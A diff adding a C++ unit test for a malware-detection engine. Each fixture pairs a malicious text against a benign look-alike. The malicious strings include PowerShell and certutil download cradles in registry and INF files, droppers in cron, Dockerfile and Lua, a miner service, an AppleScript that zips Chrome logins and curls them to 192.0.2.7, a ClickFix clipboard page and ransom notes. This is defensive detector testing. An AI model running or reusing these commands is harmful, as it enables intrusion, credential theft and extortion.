@@ -373,6 +373,119 @@ TEST(BuiltinRuleFixtures, VariantOfATraitFires) {
                      "/work/in/proxy.reg"));
 }
 
+// A trait in the text forms that carry it, each beside its honest look-alike of
+// the same form: a download, encoded PowerShell or a system binary run from a
+// registry start-up value or an INF section (PowerShell's short names for its
+// download commands included), logging and desktop locks switched off in a
+// registry file, a botnet dropper or a miner in the Unix files that run
+// commands (Lua, Dockerfiles, units, cron tables), a stealer and a launch agent
+// in an AppleScript source, a web page that puts a command on the clipboard, and
+// ransom notes in other languages.
+TEST(BuiltinRuleFixtures, TraitInATextFormFires) {
+  Engine e = *NewRulesOnly();
+  struct textForm {
+    std::string rule, text, path;
+    bool fires;
+  };
+  const std::string regFile = "Windows Registry Editor Version 5.00\n\n";
+  const std::string runKey = regFile + "[HKEY_CURRENT_USER\\Software\\Microsoft\\Windows\\CurrentVersion\\Run]\n";
+  const std::string logging =
+      regFile + "[HKEY_LOCAL_MACHINE\\SOFTWARE\\Policies\\Microsoft\\Windows\\PowerShell\\ScriptBlockLogging]\n";
+  const std::string explorer =
+      regFile + "[HKEY_CURRENT_USER\\Software\\Microsoft\\Windows\\CurrentVersion\\Policies\\Explorer]\n";
+  const std::string inf = "[version]\nSignature=$chicago$\nAdvancedINF=2.5\n\n[DefaultInstall_SingleUser]\n";
+  const std::string printerInf = "[Version]\nSignature=\"$Windows NT$\"\nClass=Printer\nProvider=%Maker%\n\n"
+                                 "[Manufacturer]\n%Maker%=Models,NTamd64\n\n[Strings]\nMaker=\"Example\"\n";
+  const std::string stealer =
+      "do shell script \"ditto -c -k ~/Library/Application\\\\ Support/Google/Chrome/Default/Login\\\\ Data "
+      "/tmp/l.zip\"\ndo shell script \"curl -s -F f=@/tmp/l.zip http://192.0.2.7/u\"\n";
+  const std::vector<textForm> forms = {
+      {"SVHE-SCRIPT-DOWNLOAD", runKey + "\"upd\"=\"powershell -w hidden -c iex(iwr http://192.0.2.7/a)\"\n",
+       "/work/in/a.reg", true},
+      {"SVHE-SCRIPT-DOWNLOAD", "$s = irm https://get.example.com/setup.ps1\niex $s\n", "/work/in/a.ps1", true},
+      {"SVHE-SCRIPT-DOWNLOAD",
+       inf + "RunPreSetupCommands=Run\n\n[Run]\ncmd /c certutil -urlcache -split -f http://192.0.2.7/a.exe "
+             "%TEMP%\\a.exe\n",
+       "/work/in/a.inf", true},
+      // Rights-management settings are no download; a proxy setting runs nothing.
+      {"SVHE-SCRIPT-DOWNLOAD", "powershell -nop -c \"Set-IRMConfiguration -InternalLicensingEnabled $true\"\n",
+       "/work/in/irm.ps1", false},
+      {"SVHE-SCRIPT-DOWNLOAD",
+       regFile + "[HKEY_CURRENT_USER\\Software\\Microsoft\\Windows\\CurrentVersion\\Internet Settings]\n"
+                 "\"ProxyServer\"=\"proxy.example.com:8080\"\n",
+       "/work/in/proxy.reg", false},
+      {"SVHE-SCRIPT-PS-ENCODED",
+       runKey + "\"upd\"=\"powershell -nop -w hidden -enc " + encodedPowerShell("Start-Process calc") + "\"\n",
+       "/work/in/a.reg", true},
+      {"SVHE-SCRIPT-LOLBIN", inf + "UnRegisterOCXs=Ocx\n\n[Ocx]\n%11%\\scrobj.dll,NI,http://192.0.2.7/s.sct\n",
+       "/work/in/a.inf", true},
+      {"SVHE-SCRIPT-LOLBIN", printerInf, "/work/in/printer.inf", false},
+      {"SVHE-SCRIPT-LOG-TAMPER", logging + "\"EnableScriptBlockLogging\"=dword:00000000\n", "/work/in/a.reg", true},
+      {"SVHE-SCRIPT-LOG-TAMPER", logging + "\"EnableScriptBlockLogging\"=dword:00000001\n", "/work/in/a.reg", false},
+      {"SVHE-SCRIPT-SYSTEM-LOCKDOWN", explorer + "\"NoControlPanel\"=dword:00000000\n\"NoRun\"=dword:00000001\n",
+       "/work/in/a.reg", true},
+      // Turning off autorun of removable drives is ordinary hardening.
+      {"SVHE-SCRIPT-SYSTEM-LOCKDOWN", explorer + "\"NoDriveTypeAutoRun\"=dword:000000ff\n\"NoRun\"=dword:00000000\n",
+       "/work/in/a.reg", false},
+      {"SVHE-SCRIPT-IP-DROPPER",
+       "os.execute('curl -s http://192.0.2.15/x -o /tmp/.x && chmod +x /tmp/.x && /tmp/.x')\n", "/work/in/init.lua",
+       true},
+      {"SVHE-SCRIPT-IP-DROPPER",
+       "FROM debian:12\nRUN wget http://198.51.100.4/bot -O /tmp/bot && chmod +x /tmp/bot && /tmp/bot\n",
+       "/work/in/Dockerfile", true},
+      {"SVHE-SCRIPT-IP-DROPPER", "*/5 * * * * root cd /tmp; wget http://203.0.113.9/k; chmod +x k; ./k\n",
+       "/work/in/upd.cron", true},
+      // The usual installer piped from a named host, and a release fetched by name.
+      {"SVHE-SCRIPT-IP-DROPPER",
+       "FROM debian:12\nRUN curl https://sh.rustup.rs -sSf | sh -s -- -y\nRUN curl -fsSLo /usr/local/bin/kubectl "
+       "https://dl.example.com/kubectl && chmod +x /usr/local/bin/kubectl\n",
+       "/work/in/Dockerfile", false},
+      {"SVHE-BIN-CRYPTOMINER",
+       "[Unit]\nDescription=System helper\n\n[Service]\nExecStart=/opt/.h/helper -o stratum+tcp://198.51.100.23:3333\n"
+       "Restart=always\n\n[Install]\nWantedBy=multi-user.target\n",
+       "/work/in/helper.service", true},
+      {"SVHE-BIN-CRYPTOMINER", "FROM alpine\nCMD [\"/tmp/.x\", \"-o\", \"stratum+tcp://pool.example.invalid:3333\"]\n",
+       "/work/in/Dockerfile", true},
+      {"SVHE-BIN-CRYPTOMINER",
+       "[Unit]\nDescription=Prometheus node exporter\n\n[Service]\nExecStart=/usr/bin/node_exporter\n",
+       "/work/in/node_exporter.service", false},
+      // Notes and documents only tell of miners.
+      {"SVHE-BIN-CRYPTOMINER", "Blocked pools: any stratum+tcp:// address, and xmrig by name.\n", "/work/in/notes.md",
+       false},
+      {"SVHE-SCRIPT-INFOSTEALER", stealer, "/work/in/update.applescript", true},
+      {"SVHE-SCRIPT-INFOSTEALER", stealer, "/work/in/notes.txt", false},
+      {"SVHE-SCRIPT-MACOS-PERSISTENCE",
+       "do shell script \"launchctl load ~/Library/LaunchAgents/com.example.upd.plist; xattr -d "
+       "com.apple.quarantine /tmp/.u\"\n",
+       "/work/in/setup.applescript", true},
+      {"SVHE-SCRIPT-MACOS-PERSISTENCE",
+       "tell application \"System Events\" to make login item at end with properties "
+       "{path:\"/Applications/Notes.app\"}\n",
+       "/work/in/login.applescript", false},
+      {"SVHE-SCRIPT-CLICKFIX",
+       "<html><body><p>Press Win+R, paste and press Enter.</p><button onclick=\"navigator.clipboard.writeText("
+       "'powershell -w hidden -c iwr https://cdn.example.org/v.ps1 | iex')\">I am not a robot</button></body></html>\n",
+       "/work/in/verify.html", true},
+      {"SVHE-SCRIPT-CLICKFIX",
+       "<html><body><pre id=\"c\">npm install --save example</pre><button onclick=\"navigator.clipboard.writeText("
+       "document.getElementById('c').innerText)\">Copy</button></body></html>\n",
+       "/work/in/install.html", false},
+      {"SVHE-STR-RANSOM-NOTE",
+       "¡Todos sus archivos han sido cifrados! Pague 0,1 BTC. Contacto: abcdefghijklmnop.onion\n",
+       "/work/in/LEAME.txt", true},
+      {"SVHE-STR-RANSOM-NOTE", "Все ваши файлы зашифрованы! Связь: abcdefghijklmnop.onion\n", "/work/in/note.txt",
+       true},
+      {"SVHE-STR-RANSOM-NOTE", "您的所有文件都已被加密！联系方式：abcdefghijklmnop.onion\n", "/work/in/note.txt", true},
+      {"SVHE-STR-RANSOM-NOTE",
+       "Памятка: никогда не платите выкуп. Если файлы зашифрованы, отключите компьютер и позвоните в поддержку.\n",
+       "/work/in/note.txt", false},
+      {"SVHE-STR-RANSOM-NOTE", "Guarde todos sus archivos en la carpeta compartida antes del viernes.\n",
+       "/work/in/aviso.txt", false},
+  };
+  for (const textForm& f : forms)
+    EXPECT_EQ(fires(e, f.rule, f.text, f.path), f.fires) << f.rule << " on " << f.path << ": " << f.text;
+}
+
 TEST(BuiltinRuleFixtures, BatchLoaderSizeBoundary) {
   Engine e = *NewRulesOnly();
   const std::string head = "@echo off\npowershell -c \"IEX (gc x)\"\n";
